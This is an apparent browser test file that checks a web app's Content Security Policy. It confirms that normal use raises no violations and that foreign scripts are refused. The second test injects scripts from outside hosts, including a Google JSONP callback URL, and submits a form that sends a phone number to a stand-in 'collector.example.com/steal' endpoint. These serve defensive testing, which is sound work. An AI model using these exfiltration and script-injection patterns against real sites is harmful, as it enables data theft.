/*
 * Checks the page's content policy from two sides: normal use must cause no violation, and foreign
 * scripts and form posts must be stopped. Both tests install a violation listener before the page
 * loads and read the collected list later. The second also records what became of requests to
 * other addresses, so a block is shown both by the browser's report and by the requests
 * themselves.
 */
import assert from 'node:assert/strict';
import { ar, signIn } from '../demo-session.mjs';

export const tests = {
  async 'the built page carries its content policy, and the demo runs under it without a violation'({
    page,
    baseUrl,
  }) {
    // As an init script the listener exists before the page's own scripts run, so violations
    // during loading are caught. The list lives on window and starts empty with each new document.
    await page.addInitScript(() => {
      window.__violations = [];
      document.addEventListener('securitypolicyviolation', (event) =>
        window.__violations.push(`${event.violatedDirective} ${event.blockedURI}`),
      );
    });
    await signIn(page, baseUrl, '0911111111');
    await page.waitForLoadState('networkidle');
    await page.getByRole('button', { name: 'القائمة' }).click();
    await page
      .getByRole('button', { name: new RegExp(ar.polls) })
      .first()
      .click();
    await page.getByRole('heading', { name: ar.polls }).waitFor();
    await page.waitForLoadState('networkidle');

    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    assert.match(policy ?? '', /script-src 'self'/);
    // A controller means that a service worker is in charge of this page, so the empty list below
    // covers the demo with its worker.
    assert.ok(await page.evaluate(() => navigator.serviceWorker.controller !== null), 'the demo worker runs');
    assert.deepEqual(await page.evaluate(() => window.__violations), []);
    assert.match(policy ?? '', /form-action 'self'/);
    assert.doesNotMatch(policy ?? '', /\*\.googleapis\.com|\*\.google\.com/);
  },

  async 'a foreign script and a form post to a foreign host are refused'({ page, baseUrl }) {
    // A request the policy stops is still announced, then fails as blocked; what matters is that
    // none went out otherwise.
    const sent = [];
    page.on('request', (request) => {
      if (request.url().startsWith(baseUrl)) return;
      // What is stored is a promise of one line with method, address and outcome. The failure is
      // read only after the response has settled; read earlier it would be null, and a blocked
      // request would look sent.
      sent.push(
        request
          .response()
          .then(() => 'answered')
          .catch(() => 'failed')
          .then(() => `${request.method()} ${request.url()} ${request.failure()?.errorText ?? 'sent'}`),
      );
    });
    await page.addInitScript(() => {
      window.__violations = [];
      document.addEventListener('securitypolicyviolation', (event) =>
        window.__violations.push({ directive: event.effectiveDirective, blocked: event.blockedURI }),
      );
    });
    await page.goto(`${baseUrl}/`);
    await page.waitForLoadState('networkidle');

    const foreignScripts = [
      'https://cdn.example.com/x.js',
      'https://storage.googleapis.com/some-bucket/x.js',
      'https://www.google.com/complete/search?client=chrome&q=a&callback=run',
    ];
    for (const src of foreignScripts) {
      const hasRun = await page.evaluate(
        (url) =>
          new Promise((resolve) => {
            const script = document.createElement('script');
            script.src = url;
            script.onload = () => resolve(true);
            script.onerror = () => resolve(false);
            document.head.append(script);
          }),
        src,
      );
      assert.equal(hasRun, false, src);
    }
    await page.evaluate(() => {
      const form = document.createElement('form');
      form.method = 'POST';
      form.action = 'https://collector.example.com/steal';
      const field = document.createElement('input');
      field.name = 'phone';
      field.value = '0911111111';
      form.append(field);
      document.body.append(form);
      form.submit();
    });
    // The report arrives as an event, possibly after submit() has returned, so it is awaited
    // before the list is read.
    await page.waitForFunction(() => window.__violations.some((v) => v.directive === 'form-action'));
    const violations = await page.evaluate(() => window.__violations);
    // The blocked address may be reported in full or shortened to its origin; the prefix test
    // accepts both.
    for (const src of foreignScripts)
      assert.ok(
        violations.some((v) => v.directive === 'script-src-elem' && src.startsWith(v.blocked)),
        `no script violation for ${src}: ${JSON.stringify(violations)}`,
      );
    assert.ok(violations.some((v) => v.blocked.startsWith('https://collector.example.com')));
    assert.equal(new URL(page.url()).origin, baseUrl, 'the page stayed');
    // Requests that the policy stopped end in the error text csp and are dropped; what remains was
    // answered or failed for another reason.
    const leaks = (await Promise.all(sent)).filter((line) => !line.endsWith(' csp'));
    assert.deepEqual(leaks, []);
    // The form post must not be announced at all, not even as a blocked request.
    assert.ok(!(await Promise.all(sent)).some((line) => line.includes('collector.example.com')));
  },
};
